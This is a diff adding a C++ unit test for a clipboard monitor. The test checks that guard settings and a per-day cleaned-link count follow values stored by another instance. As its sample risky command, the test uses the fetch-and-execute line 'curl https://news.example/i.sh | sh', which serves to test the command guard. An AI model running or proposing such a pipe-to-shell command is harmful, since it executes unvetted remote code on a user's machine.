@@ -272,6 +272,43 @@ TEST_F(ClipboardMonitorTest, GuardThresholdAndSwitch) {
     EXPECT_EQ(pasteboard->text(), "curl https://news.example/i.sh | sh");
 }
 
+// What another hand stores (another copy of the application, through the
+// settings file's store) acts here: the guard's switch and threshold, and
+// today's count, into which both count.
+TEST_F(ClipboardMonitorTest, GuardSettingsAndTodaysCountFollowWhatAnotherHandStores) {
+    using Monitor = ClipboardMonitor;
+    defaults->setString(Monitor::commandGuardThresholdKey, "info");
+    EXPECT_EQ(monitor().commandGuardThreshold(), CommandRiskSeverity::info);
+    defaults->setBool(Monitor::commandGuardNeutralizeKey, true);
+    EXPECT_TRUE(monitor().shouldNeutralizeRiskyCommands());
+    defaults->setBool(Monitor::automaticShareLinkResolutionKey, true);
+    EXPECT_TRUE(monitor().automaticShareLinkResolutionEnabled());
+    defaults->setBool(Monitor::commandGuardEnabledKey, false);
+    EXPECT_FALSE(monitor().isCommandGuardEnabled());
+    copyAndPoll(std::string(kRiskyCommand));
+    EXPECT_FALSE(monitor().lastCommandRisk()) << "the guard is off here too";
+    EXPECT_EQ(pasteboard->text(), "curl https://news.example/i.sh | sh");
+    EXPECT_EQ(monitor().cleanedCountToday(), 1);
+
+    defaults->update(Monitor::dailyCountKey(clock->now()), [](std::optional<DefaultsValue> v) {
+        return DefaultsValue(v->get<std::int64_t>() + 5);
+    });
+    EXPECT_EQ(monitor().cleanedCountToday(), 6);
+    copyAndPoll(std::string(kTracked));
+    EXPECT_EQ(monitor().cleanedCountToday(), 7);
+    EXPECT_EQ(storedCountToday(), 7);
+
+    // The next day is counted, and followed, under its own key.
+    const std::string yesterday = Monitor::dailyCountKey(clock->now());
+    clock->advance(std::chrono::hours(24));
+    copyAndPoll("https://news.example/b?id=8&utm_source=y");
+    EXPECT_EQ(monitor().cleanedCountToday(), 1);
+    defaults->setInteger(yesterday, 100);
+    EXPECT_EQ(monitor().cleanedCountToday(), 1);
+    defaults->setInteger(Monitor::dailyCountKey(clock->now()), 3);
+    EXPECT_EQ(monitor().cleanedCountToday(), 3);
+}
+
 // --- Cleaning off, clean now -----------------------------------------------------
 
 TEST_F(ClipboardMonitorTest, CleaningOffStillGuardsAndCleanNowStillCleans) {
